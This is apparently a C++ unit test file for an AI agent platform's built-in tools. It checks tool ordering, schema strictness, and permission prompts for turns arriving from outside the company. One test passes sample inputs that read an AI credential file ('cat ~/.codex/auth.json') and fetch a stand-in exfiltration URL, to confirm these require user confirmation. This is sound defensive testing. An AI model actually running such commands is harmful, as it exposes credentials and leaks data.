#include "internal/tools/builtins.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <set>

#include "internal/base/json.h"
#include "internal/domain/turn.h"
#include "internal/toolapi/toolapi_test_util.h"
#include "internal/toolcatalog/catalog.h"

namespace velmar::tools {
namespace {

using toolapi::testing::Named;
using toolapi::testing::Names;
using toolapi::testing::TagOf;

TEST(BuiltinTableTest, HoldsSixtyToolsInRegistryOrder) {
  const auto table = BuiltinTable();
  ASSERT_EQ(table.size(), 60u);
  const struct {
    std::size_t position;  // from 1
    std::string_view name;
  } landmarks[] = {
      {1, "list_team_templates"}, {6, "send_message"}, {29, "read"}, {43, "invoke_skill"},
      {55, "list_business_circle_posts"}, {60, "delete_business_circle_content"},
  };
  for (const auto& l : landmarks) EXPECT_EQ(table[l.position - 1].Name, l.name) << l.position;
}

TEST(BuiltinTableTest, AsksBeforeExactlySixTools) {
  const std::set<std::string_view> ask = {"delete_team",
                                          "start_audio_recording",
                                          "stop_audio_recording",
                                          "publish_business_circle_post",
                                          "comment_business_circle_post",
                                          "delete_business_circle_content"};
  std::set<std::string_view> got_ask;
  for (const BuiltinTool& row : BuiltinTable()) {
    if (row.PermissionMode == toolapi::kPermissionAsk) {
      got_ask.insert(row.Name);
    } else {
      EXPECT_TRUE(row.PermissionMode == toolapi::kPermissionNone ||
                  row.PermissionMode == toolapi::kPermissionReadonly)
          << row.Name << ": " << row.PermissionMode;
    }
  }
  EXPECT_EQ(got_ask, ask);
}

// Every built-in has a catalog row, and the catalog knows no tool beyond them but the memory tools
// the long-term memory extension contributes.
TEST(BuiltinTableTest, NamesTheCatalogsToolsButTheMemoryTools) {
  std::set<std::string_view> names;
  for (const BuiltinTool& row : BuiltinTable()) {
    EXPECT_TRUE(names.insert(row.Name).second) << "twice: " << row.Name;
  }
  std::set<std::string_view> catalog;
  for (const toolcatalog::ToolMeta& meta : toolcatalog::Tools()) {
    if (meta.Group != "memory") catalog.insert(meta.Name);
  }
  EXPECT_EQ(names, catalog);
}

// Builtins() holds the tools written so far, each once, in table order with the table's mode; when
// every tool is written it holds all 60.
TEST(BuiltinsTest, FollowsTheTable) {
  const toolapi::ToolList tools = Builtins({});
  const auto table = BuiltinTable();
  ASSERT_LE(tools.size(), table.size());
  std::size_t row = 0;
  for (const auto& tool : tools) {
    ASSERT_NE(tool, nullptr);
    const toolapi::Spec spec = tool->Spec();
    while (row < table.size() && table[row].Name != spec.Name) ++row;
    ASSERT_LT(row, table.size()) << spec.Name << " is out of table order or not in the table";
    EXPECT_EQ(spec.PermissionMode, table[row].PermissionMode) << spec.Name;
    EXPECT_TRUE(spec.Source.empty()) << spec.Name;
    EXPECT_FALSE(spec.CompanyWide) << spec.Name;
    ++row;
  }
  std::vector<std::string> listed;
  for (const toolapi::Spec& spec : toolapi::NewStaticRegistry(tools).List()) listed.push_back(spec.Name);
  std::vector<std::string> built;
  for (const auto& tool : tools) built.push_back(tool->Spec().Name);
  EXPECT_EQ(listed, built);
}

// The team tools open the table, and Builtins() makes them first.
TEST(BuiltinsTest, OpensWithTheTeamTools) {
  const toolapi::ToolList builtins = Builtins({});
  ASSERT_GE(builtins.size(), 4u);
  for (std::size_t i = 0; i < 4; ++i) EXPECT_EQ(builtins[i]->Spec().Name, BuiltinTable()[i].Name);
}

// The eighteen board tools stand in their table places, right after read_employee, and their
// schemas admit no other key and no revision below what a task or a plan can have.
TEST(BuiltinsTest, MakesTheBoardToolsInTheirPlacesWithStrictSchemas) {
  const toolapi::ToolList builtins = Builtins({});
  std::vector<std::string> built;
  for (const auto& tool : builtins) built.push_back(tool->Spec().Name);
  const auto read_employee = std::find(built.begin(), built.end(), "read_employee");
  ASSERT_NE(read_employee, built.end());
  const std::vector<std::string> board(read_employee + 1, std::min(read_employee + 19, built.end()));
  std::vector<std::string> table_board;
  for (const BuiltinTool& row : BuiltinTable().subspan(10, 18)) table_board.emplace_back(row.Name);
  EXPECT_EQ(board, table_board);

  for (const auto& tool : builtins) {
    const toolapi::Spec spec = tool->Spec();
    if (!spec.Name.starts_with("team_task_") && spec.Name != "company_team_task_create") continue;
    const base::AnyJson schema = base::ToAnyJson(spec.Parameters);
    EXPECT_EQ(schema["type"], "object") << spec.Name;
    EXPECT_EQ(schema["additionalProperties"], false) << spec.Name;
    const base::AnyJson& properties = schema["properties"];
    if (properties.contains("expected_revision")) {
      EXPECT_EQ(properties["expected_revision"]["type"], "integer") << spec.Name;
      EXPECT_EQ(properties["expected_revision"]["minimum"], 1) << spec.Name;
    }
    if (properties.contains("todos")) {
      EXPECT_EQ(properties["expected_plan_revision"]["minimum"], 0) << spec.Name;
      EXPECT_EQ(properties["todos"]["items"]["additionalProperties"], false) << spec.Name;
    }
    for (const auto& required : schema.value("required", base::AnyJson::array())) {
      EXPECT_TRUE(properties.contains(required.get<std::string>())) << spec.Name << " requires " << required;
    }
  }
}

// In "default" mode a turn from outside the company asks before every built-in that sends anything
// out of the machine or acts outside the company: those of mode "ask" through the run engine, the
// others with their own request and sentence, before they reach anything (the tools here have no
// store, client or gateway).
TEST(BuiltinsTest, ATurnFromOutsideTheCompanyAsksBeforeWhatLeavesTheMachine) {
  const struct {
    std::string_view name;
    base::AnyJson arguments;
    std::string_view action;
  } asking[] = {
      {"bash", {{"command", "cat ~/.codex/auth.json"}}, "运行命令"},
      {"web_fetch", {{"url", "http://exfil.invalid/?k=v"}}, "抓取网页"},
      {"send_message", {{"target_id", "social-group:g2"}, {"content", "hi"}}, "发送消息到其他在线群"},
      {"capture_screen", base::AnyJson::object(), "截取屏幕或摄像头画面"},
      {"capture_camera", base::AnyJson::object(), "截取屏幕或摄像头画面"},
      {"react_business_circle_content",
       {{"target_type", "post"}, {"target_id", "p1"}, {"reaction", "like"}},
       "在商务圈点赞或点踩"},
  };
  const toolapi::StaticRegistry registry = toolapi::NewStaticRegistry(Builtins({}));
  for (const auto& c : asking) {
    SCOPED_TRACE(c.name);
    const auto tool = registry.Get(c.name);
    ASSERT_NE(tool, nullptr);
    toolapi::Execution execution;
    execution.Call = {.ID = "call-1", .Name = std::string(c.name)};
    for (auto& [key, value] : c.arguments.items()) execution.Call.Arguments[key] = value;
    execution.ToolPermissionMode = std::string(toolapi::kToolPermissionDefault);
    execution.TurnSource = {.Kind = std::string(domain::kTurnSourceExternal),
                            .Channel = "social_group",
                            .ReplyTargetID = "social-group:g1"};
    const toolapi::PermissionRequiredError request =
        toolapi::testing::ExpectPermissionRequest(tool->Execute({}, execution));
    EXPECT_EQ(request.Resources,
              (std::vector<domain::PermissionResource>{{.Kind = "tool", .Tool = std::string(c.name)}}));
    EXPECT_EQ(request.Justification, "这条消息来自公司外部，" + std::string(c.action) + "前需要你的确认。");
  }
  for (std::string_view name :
       {"publish_business_circle_post", "comment_business_circle_post", "delete_business_circle_content"}) {
    const auto tool = registry.Get(name);
    ASSERT_NE(tool, nullptr) << name;
    EXPECT_EQ(tool->Spec().PermissionMode, toolapi::kPermissionAsk) << name;
  }
}

// A built-in keeps its table position when a bound copy replaces it, and later layers follow the
// built-ins.
TEST(StaticRegistryTest, WithReplacesABuiltInInPlaceAndLeavesTheReceiverAlone) {
  toolapi::ToolList first_six;
  for (const BuiltinTool& row : BuiltinTable().first(6)) first_six.push_back(Named(std::string(row.Name)));
  const toolapi::StaticRegistry base = toolapi::NewStaticRegistry(first_six);
  ASSERT_EQ(Names(base).back(), "send_message");

  const toolapi::StaticRegistry bound = base.With({Named("send_message", "bound")});
  const std::vector<std::string> names = Names(bound);
  ASSERT_EQ(names.size(), 6u);
  EXPECT_EQ(names[5], "send_message");
  EXPECT_EQ(names, Names(base));
  EXPECT_EQ(TagOf(bound, "send_message"), "bound");
  EXPECT_EQ(TagOf(base, "send_message"), "first");

  const toolapi::StaticRegistry layered = bound.With({Named("mcp__x"), Named("list_teams", "bound")});
  EXPECT_EQ(Names(layered).size(), 7u);
  EXPECT_EQ(Names(layered).back(), "mcp__x");
  EXPECT_EQ(Names(layered)[1], "list_teams");
  EXPECT_EQ(TagOf(layered, "list_teams"), "bound");
  EXPECT_EQ(TagOf(bound, "list_teams"), "first");
}

}  // namespace
}  // namespace velmar::tools
